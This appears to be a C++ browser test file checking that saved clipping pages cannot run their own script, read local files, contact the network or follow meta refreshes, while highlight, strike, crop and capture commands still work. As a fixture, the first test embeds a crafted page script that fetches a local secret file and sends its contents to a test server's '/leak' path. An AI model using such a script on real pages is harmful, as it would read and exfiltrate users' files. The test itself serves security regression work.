// A page of the clippings folder in the browser: its own script never runs, nothing of it reaches
// the network or reads another file, and a refresh it holds never takes the view elsewhere, while
// the page commands (highlight, strike, crop, capture) still edit it through the control's own
// script world; the page shown next runs its script.
#include "Common/PathText.h"
#include "browser/PageCommands/PageCommandIds.h"
#include "browser/tests/frame_fixture.h"
#include "client/StockIds.h"
#include "client/StockWeb.h"
#include "platform/base/files.h"
#include "testsupport/local_http_server.h"

namespace browsertest {
namespace {

using tamsel::testing::RunUntil;

TEST_F(FrameTest, AClippingsLiveScriptNeverRunsWhileThePageCommandsStillEditIt) {
  tamsel::testing::LocalServer hostile;
  const std::string secret = home() + "/secret.txt";
  ASSERT_TRUE(WriteFileAtomically(secret, "top secret"));
  // A clipping whose stored page holds live script (as an old or crafted one may).
  StockWeb web;
  ASSERT_TRUE(web.CapturePage("<html><head><title>Clip</title></head><body></body></html>", "",
                              "http://example.test/page"));
  ASSERT_EQ(web.Commit(), S_OK);
  const std::string file = PathText::FromUrl(web.GetIndexURI());
  ASSERT_EQ(file.rfind(home() + "/Clips/", 0), 0u) << file;
  const std::string page =
      "<html><head><title>Clip</title></head><body>"
      "<p id=\"keep\">Kept words</p><p id=\"strike\">Struck words</p>"
      "<p id=\"crop\">Cropped words</p>"
      "<img src=\"" +
      hostile.Url("/pixel") +
      "\" onerror=\"document.title = 'handler'\">"
      "<iframe src=\"" +
      PathText::ToUrl(secret) +
      "\"></iframe>"
      "<script>document.title = 'script';"
      "fetch('" +
      PathText::ToUrl(secret) +
      "').then(r => r.text()).then(t => {"
      " document.body.setAttribute('data-read', t); fetch('" +
      hostile.Url("/leak?") +
      "' + t); });"
      "new Image().src = '" +
      hostile.Url("/image") + "';</script></body></html>";
  ASSERT_TRUE(WriteFileAtomically(file, page));

  MainFrame* frame = OpenOnClipping(web.id);
  ASSERT_NE(frame, nullptr);
  TreeFace& tree = frame->Tree();
  RunUntil([] { return false; }, 1500);
  EXPECT_EQ(tree.GetLocationName(), "Clip");
  EXPECT_TRUE(EvaluateInPage("document.body.getAttribute('data-read')").isNull());
  EXPECT_TRUE(hostile.Paths().empty()) << hostile.Paths().front();
  EXPECT_EQ(EvaluateInPage("document.getElementById('keep').textContent").toString(), "Kept words");

  // Highlighted and struck out: stored in the page.
  auto select = [&](const char* id) {
    RunInPage(std::string("getSelection().selectAllChildren(document.getElementById('") + id +
              "'));");
    return RunUntil([&] { return tree.Sherpa().CanCopy(); }, 5000);
  };
  ASSERT_TRUE(select("keep"));
  tree.SendMessage(WM_COMMAND, PageCommandIds::kHighlight, 0);
  EXPECT_NE(ReadWholeFile(file).value_or("").find("rgb(255, 255, 153)"), std::string::npos);
  ASSERT_TRUE(select("strike"));
  tree.SendMessage(WM_COMMAND, PageCommandIds::kStrike, 0);
  const std::string struck = ReadWholeFile(file).value_or("");
  EXPECT_TRUE(struck.find("<strike>") != std::string::npos ||
              struck.find("line-through") != std::string::npos)
      << struck;

  // Cropped to a paragraph: the page holds it alone, shown again.
  ASSERT_TRUE(select("crop"));
  tree.SendMessage(WM_COMMAND, PageCommandIds::kCrop, 0);
  const std::string cropped = ReadWholeFile(file).value_or("");
  EXPECT_NE(cropped.find("Cropped words"), std::string::npos) << cropped;
  EXPECT_EQ(cropped.find("Kept words"), std::string::npos) << cropped;
  ASSERT_TRUE(RunUntil(
      [&] {
        return tree.HeaderInserted() &&
               EvaluateInPage("document.body.textContent").toString().contains("Cropped words") &&
               !EvaluateInPage("document.body.textContent").toString().contains("Kept words");
      },
      kPageWaitMs));

  // Captured whole into a new clipping of My New Clips.
  const size_t before = Members(ArkID_MyNewClips).size();
  tree.SendMessage(WM_COMMAND, PageCommandIds::kCapture, 0);
  EXPECT_EQ(Members(ArkID_MyNewClips).size(), before + 1);
  // The only requests the site saw are the captures' own copies of the picture.
  for (const std::string& path : hostile.Paths()) EXPECT_EQ(path, "/pixel");

  // A web page shown after the clipping runs its own script from its start.
  hostile.Set("/after", tamsel::testing::Ok("<html><head><title>after</title><script>"
                                            "document.title = 'after ran';</script></head>"
                                            "<body></body></html>"));
  ASSERT_TRUE(tree.NavigateToUrl(hostile.Url("/after")));
  EXPECT_TRUE(WaitForTitle("after ran")) << Title();
}

// Regression: a clipping whose stored page holds a live refresh (as an old or crafted one may)
// took the view to the refresh's page: a file outside the clippings folder, whose own script then
// ran, or a page of the web. The clipping stays shown, once, with its header.
TEST_F(FrameTest, AClippingsLiveRefreshLeavesTheClippingShown) {
  tamsel::testing::LocalServer web;
  web.Set("/remote", tamsel::testing::Ok("<html><head><title>remote</title></head></html>"));
  ASSERT_TRUE(WriteFileAtomically(home() + "/outside.html",
                                  "<html><head><title>outside</title><script>"
                                  "document.title = 'outside ran';</script></head></html>"));
  MainFrame* frame = nullptr;
  for (const std::string& target :
       {PathText::ToUrl(home() + "/outside.html"), web.Url("/remote")}) {
    SCOPED_TRACE(target);
    StockWeb clip;
    ASSERT_TRUE(clip.CapturePage("<html><head><title>Clip</title></head><body></body></html>", "",
                                 "http://example.test/page"));
    ASSERT_EQ(clip.Commit(), S_OK);
    const std::string file = PathText::FromUrl(clip.GetIndexURI());
    ASSERT_TRUE(WriteFileAtomically(file,
                                    "<html><head><title>Clip</title>"
                                    "<meta http-equiv=\"refresh\" content=\"0; url=" +
                                        target +
                                        "\"></head><body><p>Kept words</p></body></html>"));
    if (!frame) {
      frame = OpenOnClipping(clip.id);
      ASSERT_NE(frame, nullptr);
    } else {
      frame->Tree().NavigateToObject(clip.id);
    }
    ASSERT_TRUE(RunUntil(
        [&] { return PathText::FromUrl(Shown()) == file && frame->Tree().HeaderInserted(); },
        kPageWaitMs))
        << Shown();
    RunUntil([] { return false; }, 1500);
    EXPECT_EQ(PathText::FromUrl(Shown()), file);
    EXPECT_EQ(frame->Tree().GetLocationName(), "Clip");
    EXPECT_EQ(EvaluateInPage("document.querySelectorAll('.clipObjectHeader').length").toInt(), 1);
  }
  EXPECT_TRUE(web.Paths().empty()) << web.Paths().front();
}

}  // namespace
}  // namespace browsertest
